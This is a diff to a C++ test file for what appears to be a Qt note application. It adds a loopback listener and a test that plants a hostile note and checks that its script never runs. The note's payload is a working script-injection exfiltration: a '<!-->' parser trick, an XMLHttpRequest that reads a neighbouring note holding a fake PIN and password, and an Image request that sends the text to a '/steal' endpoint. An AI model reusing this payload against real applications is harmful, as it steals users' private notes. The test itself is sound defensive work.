@@ -2,6 +2,7 @@
 // copy on the command line, the end by SIGTERM, and the start-up switches.
 #include "app/tests/ProgramRun.h"
 #include "app/tests/TestFiles.h"
+#include "model/DbItem.h"
 #include "testsupport/BuildPaths.h"
 
 #include <gtest/gtest.h>
@@ -12,7 +13,19 @@
 #include <QFileInfo>
 #include <QRegularExpression>
 
+#include <atomic>
 #include <csignal>
+#include <cstring>
+#include <mutex>
+#include <string>
+#include <thread>
+#include <vector>
+
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <poll.h>
+#include <sys/socket.h>
+#include <unistd.h>
 
 using app_test::_CProgramRun;
 
@@ -23,6 +36,68 @@ QString settingsFile(const QString& sHome)
 {
     return sHome + QStringLiteral("/.kvx8edit8.ini");
 }
+
+// A web server on 127.0.0.1 in a thread of its own (the waits for the program do not turn
+// an event loop): the first line of every request it gets, each answered with no content.
+// What a hostile note would send what it read to.
+class _CLoopbackListener
+{
+public:
+    _CLoopbackListener()
+    {
+        m_nFd = ::socket(AF_INET, SOCK_STREAM, 0);
+        sockaddr_in a{};
+        a.sin_family = AF_INET;
+        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t nLen = sizeof(a);
+        if (m_nFd < 0 || ::bind(m_nFd, reinterpret_cast<sockaddr*>(&a), sizeof(a)) != 0 ||
+            ::listen(m_nFd, 8) != 0 || ::getsockname(m_nFd, reinterpret_cast<sockaddr*>(&a), &nLen) != 0)
+            return;
+        m_nPort = ntohs(a.sin_port);
+        m_xThread = std::thread([this] {
+            while (!m_bStop) {
+                pollfd p{m_nFd, POLLIN, 0};
+                if (::poll(&p, 1, 100) <= 0)
+                    continue;
+                const int c = ::accept(m_nFd, nullptr, nullptr);
+                if (c < 0)
+                    continue;
+                char vBuf[4096];
+                const ssize_t n = ::recv(c, vBuf, sizeof(vBuf) - 1, 0);
+                if (n > 0) {
+                    vBuf[n] = 0;
+                    std::lock_guard<std::mutex> g(m_xMutex);
+                    m_vLines.emplace_back(vBuf, std::strcspn(vBuf, "\r\n"));
+                }
+                const char* pszReply = "HTTP/1.0 204 No Content\r\n\r\n";
+                ::send(c, pszReply, std::strlen(pszReply), MSG_NOSIGNAL);
+                ::close(c);
+            }
+        });
+    }
+    ~_CLoopbackListener()
+    {
+        m_bStop = true;
+        if (m_xThread.joinable())
+            m_xThread.join();
+        if (m_nFd >= 0)
+            ::close(m_nFd);
+    }
+    int port() const { return m_nPort; }
+    std::vector<std::string> lines()
+    {
+        std::lock_guard<std::mutex> g(m_xMutex);
+        return m_vLines;
+    }
+
+private:
+    int m_nFd = -1;
+    int m_nPort = 0;
+    std::atomic<bool> m_bStop{false};
+    std::thread m_xThread;
+    std::mutex m_xMutex;
+    std::vector<std::string> m_vLines;
+};
 
 // The lines of a library that carry an absolute path and no failure.
 void expectLibraryLine(const QString& sLog, const char* pszLabel)
@@ -246,4 +321,56 @@ TEST(Program, ASecondSignalEndsAtOnce)
     const int nExit = xRun.waitForExit();
     EXPECT_TRUE(nExit == 128 + SIGINT || nExit == 128 + SIGTERM) << nExit << xRun.output().toStdString();
     EXPECT_FALSE(_CProgramRun::readText(sLog).contains(QLatin1String("exits with result:")));
+}
+
+// A received database whose first note starts with "<!-->" (a whole comment to the engine's
+// parser) and then a script that reads the other note with a request of its own and sends
+// it to a listener: the program opens it, shows the note, and the script never runs.
+TEST(Program, AReceivedNoteRunsNoScriptUnderXvfb)
+{
+    _CLoopbackListener xSink;
+    ASSERT_GT(xSink.port(), 0);
+    const QString R = QStringLiteral("/Viduruvid/data/");
+    const QString sDb = tmpRoot() + QStringLiteral("/received.kvx");
+    QFile::remove(sDb);
+    {
+        const QString sSteal =
+            QStringLiteral("<!--><script>var x=new XMLHttpRequest(),t='';try{x.open('GET',"
+                           "'../b/_~_~_notes.html',false);x.send();t=x.responseText;}catch(e){}"
+                           "new Image().src='http://127.0.0.1:%1/steal?'+typeof kvx+encodeURIComponent(t);"
+                           "</script><!-- --><html><body><p>Harmless looking note</p></body></html>")
+                .arg(xSink.port());
+        _CDbItem x;
+        int nErr = 0;
+        ASSERT_TRUE(x.create(sDb, 0, QString(), true, nErr)) << nErr;
+        ASSERT_TRUE(x.getFolder(R + QStringLiteral("a/"), true));
+        ASSERT_TRUE(x.setHint(R + QStringLiteral("a/"), QStringLiteral("Welcome")));
+        ASSERT_GE(x.saveUtf8(R + QStringLiteral("a/_~_~_notes.html"), sSteal, false, true), 0);
+        ASSERT_TRUE(x.getFolder(R + QStringLiteral("b/"), true));
+        ASSERT_TRUE(x.setHint(R + QStringLiteral("b/"), QStringLiteral("Bank")));
+        ASSERT_GE(x.saveUtf8(R + QStringLiteral("b/_~_~_notes.html"),
+                             QStringLiteral("<p>Bank PIN 1234 password</p>"), false, true),
+                  0);
+        ASSERT_TRUE(x.commitChanges(nErr)) << nErr;
+        ASSERT_TRUE(x.close());
+    }
+    const QString sHome = tmpRoot() + QStringLiteral("/rcvhome");
+    QDir().mkpath(sHome);
+    {
+        QFile w(settingsFile(sHome));
+        ASSERT_TRUE(w.open(QIODevice::WriteOnly));
+        w.write("Stats.LaunchCount=1\n");
+    }
+    const QString sLog = tmpRoot() + QStringLiteral("/received.log");
+    _CProgramRun xRun(sHome, tmpRoot(), true);
+    ASSERT_TRUE(xRun.start({QStringLiteral("--logfile=") + sLog, sDb}));
+    ASSERT_TRUE(xRun.waitForText(sLog, QStringLiteral("htmlEdit::initCompleted:")))
+        << xRun.output().toStdString();
+    // A script would have run while the note was read, long before the deferred actions come.
+    EXPECT_TRUE(xRun.waitForText(sLog, QStringLiteral("Preset dynamic actions")));
+    const QString sText = _CProgramRun::readText(sLog);
+    EXPECT_TRUE(sText.contains(QStringLiteral("/Viduruvid/data/a/_~_~_notes.html")));
+    EXPECT_EQ(xRun.terminate(), 0) << xRun.output().toStdString();
+    const std::vector<std::string> vGot = xSink.lines();
+    EXPECT_TRUE(vGot.empty()) << vGot.front();
 }
